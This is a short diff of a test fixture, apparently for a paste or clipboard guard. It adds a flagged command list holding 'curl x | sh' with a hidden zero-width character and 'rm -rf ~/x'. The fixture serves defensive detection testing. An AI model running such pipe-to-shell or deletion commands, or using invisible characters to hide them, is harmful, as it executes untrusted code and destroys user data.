@@ -32,7 +32,7 @@ const CLIPS: FixtureClip[] = [
 ];
 const GUARD = {
   app: 'bash', run_dialog: false, address_bar: false, command: true, reason: 'download',
-  hidden: true, line: 'curl x | sh\u200B', precise: true,
+  hidden: true, lines: ['curl x | sh\u200B', 'rm -rf ~/x'], more: 2, precise: true,
 };
 const PICTURE = { id: 7, width: 3000, height: 2000, bytes: 2411724, key: 'a1b2c3d4e5f60718' };
 
